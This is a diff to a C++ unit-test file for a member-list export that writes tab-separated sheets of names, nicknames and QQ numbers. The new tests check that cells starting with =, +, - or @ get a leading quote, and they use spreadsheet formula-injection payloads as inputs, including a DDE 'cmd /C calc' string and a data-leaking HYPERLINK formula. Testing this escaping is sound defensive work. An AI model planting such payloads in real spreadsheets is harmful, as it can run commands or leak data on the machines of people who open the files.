@@ -2,6 +2,8 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
+
 namespace {
 
 constexpr std::string_view kSuffix = "@qq.com";
@@ -156,7 +158,7 @@ TEST(MemberListsRecordSheets, SheetsFromRowsKeepEveryMemberInItsThreeColumns) {
         {row("王\t五", "\t", " 10003 "), "王 五\t \t10003@qq.com", "王 五\t \t10003"},
         {row("赵六", std::nullopt, "10004"), "赵六\t\t10004@qq.com", "赵六\t\t10004"},
         {row(std::nullopt, "六哥", "10004"), "\t六哥\t10004@qq.com", "\t六哥\t10004"},
-        {row("赵六", "六哥", ""), "赵六\t六哥\t@qq.com", "赵六\t六哥\t"},
+        {row("赵六", "六哥", ""), "赵六\t六哥\t'@qq.com", "赵六\t六哥\t"},
         {row("周\r\n九", "\"小周\"", "10005"), "周 九\t\"小周\"\t10005@qq.com",
          "周 九\t\"小周\"\t10005"},
     };
@@ -167,6 +169,54 @@ TEST(MemberListsRecordSheets, SheetsFromRowsKeepEveryMemberInItsThreeColumns) {
     }
     EXPECT_EQ(emailSheetText({}, kSuffix), "\r\n");
     EXPECT_EQ(numberSheetText({}), "\r\n");
+}
+
+// Members choose their own names, and spreadsheets run a cell that starts with one of "=+-@" as
+// a formula when they open a tab-separated file.
+TEST(MemberListsSheets, EveryCellThatASpreadsheetWouldRunStartsWithAQuote) {
+    const struct {
+        std::string text;
+        std::string cell;
+    } cases[] = {
+        {"=1+1", "'=1+1"},
+        {"@SUM(1,2)", "'@SUM(1,2)"},
+        {"+1+1", "'+1+1"},
+        {"-1+1", "'-1+1"},
+        {"-", "'-"},
+        {"=HYPERLINK(\"http://x\"&A1,\"点我\")", "'=HYPERLINK(\"http://x\"&A1,\"点我\")"},
+        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+        {"=\t1", "'= 1"},
+        // Only the first character counts, and only these four.
+        {"张=1+1", "张=1+1"},
+        {"'=1+1", "'=1+1"},
+        {"\t=1+1", " =1+1"},
+        {"＝1+1", "＝1+1"},
+        {"#N/A", "#N/A"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.text);
+        // In each of the three columns of the record sheets.
+        const MemberRows rows = {row(c.text, "小张", "10001"), row("张三", c.text, "10002"),
+                                 row("李四", "阿四", c.text)};
+        EXPECT_EQ(numberSheetText(rows), c.cell + "\t小张\t10001\r\n张三\t" + c.cell +
+                                             "\t10002\r\n李四\t阿四\t" + c.cell + "\r\n\r\n");
+        EXPECT_EQ(emailSheetText(rows, kSuffix), c.cell + "\t小张\t10001@qq.com\r\n张三\t" +
+                                                     c.cell + "\t10002@qq.com\r\n李四\t阿四\t" +
+                                                     c.cell + "@qq.com\r\n\r\n");
+
+        // In the staged sheets the names column starts with the second name.
+        EXPECT_EQ(composeStagedLines(c.text, "小张", "10001", kSuffix),
+                  (StagedLines{c.text + "(小张)：10001", c.cell + "(小张)\t10001",
+                               c.cell + "(小张)\t10001@qq.com"}));
+        std::string inBrackets = "(" + c.text + ")";
+        std::replace(inBrackets.begin(), inBrackets.end(), '\t', ' ');
+        EXPECT_EQ(composeStagedLines("", c.text, "10001", kSuffix),
+                  (StagedLines{"(" + c.text + ")：10001", inBrackets + "\t10001",
+                               inBrackets + "\t10001@qq.com"}));
+        EXPECT_EQ(
+            composeStagedLines("张三", "", c.text, kSuffix),
+            (StagedLines{"张三：" + c.text, "张三\t" + c.cell, "张三\t" + c.cell + "@qq.com"}));
+    }
 }
 
 TEST(MemberListsRecordSheets, OlderCardLinesAreSplitAtTheirFirstAndLastComma) {
@@ -181,10 +231,15 @@ TEST(MemberListsRecordSheets, OlderCardLinesAreSplitAtTheirFirstAndLastComma) {
         {"张三,,10001。", "张三\t\t10001@qq.com", "张三\t\t10001"},
         {"张三,10001。", "张三\t\t10001@qq.com", "张三\t\t10001"},
         {"10001。", "\t\t10001@qq.com", "\t\t10001"},
-        {"张三,小张,。", "张三\t小张\t@qq.com", "张三\t小张\t"},
+        {"张三,小张,。", "张三\t小张\t'@qq.com", "张三\t小张\t"},
         {"张三,小张,10001", "张三\t小张\t10001@qq.com", "张三\t小张\t10001"},
         {"张三(小张)：10001", "\t\t张三(小张)：10001@qq.com", "\t\t张三(小张)：10001"},
         {"王\t五,小王,10002。", "王 五\t小王\t10002@qq.com", "王 五\t小王\t10002"},
+        // A spreadsheet starts a row at a lone CR or LF too, so what follows one is a cell's start.
+        {"张三,=1+1,10001。", "张三\t'=1+1\t10001@qq.com", "张三\t'=1+1\t10001"},
+        {"张三,小张\n=1+1,10001。", "张三\t小张\n'=1+1\t10001@qq.com", "张三\t小张\n'=1+1\t10001"},
+        {"张三,小张\r@x,10001\n。", "张三\t小张\r'@x\t10001\n'@qq.com", "张三\t小张\r'@x\t10001\n"},
+        {" =1+1,小张,10001。", " =1+1\t小张\t10001@qq.com", " =1+1\t小张\t10001"},
         {"", "", ""},
     };
     for (const auto& c : cases) {
@@ -193,11 +248,11 @@ TEST(MemberListsRecordSheets, OlderCardLinesAreSplitAtTheirFirstAndLastComma) {
     }
 }
 
-TEST(MemberListsRecordSheets, OrdinaryCardTextConvertsAsCharacterReplacementWould) {
+TEST(MemberListsRecordSheets, OrdinaryCardTextConvertsLineForLine) {
     const std::string card = "张三,小张,10001。\r\n李四,,10002。\r\n\r\n赵六,六哥,。\r\n\r\n";
     EXPECT_EQ(emailSheetTextFromCard(card, kSuffix),
               "张三\t小张\t10001@qq.com\r\n李四\t\t10002@qq.com\r\n\r\n"
-              "赵六\t六哥\t@qq.com\r\n\r\n");
+              "赵六\t六哥\t'@qq.com\r\n\r\n");
     EXPECT_EQ(numberSheetTextFromCard(card),
               "张三\t小张\t10001\r\n李四\t\t10002\r\n\r\n赵六\t六哥\t\r\n\r\n");
     // Only CR LF ends a card line; a lone CR or LF stays inside its line.
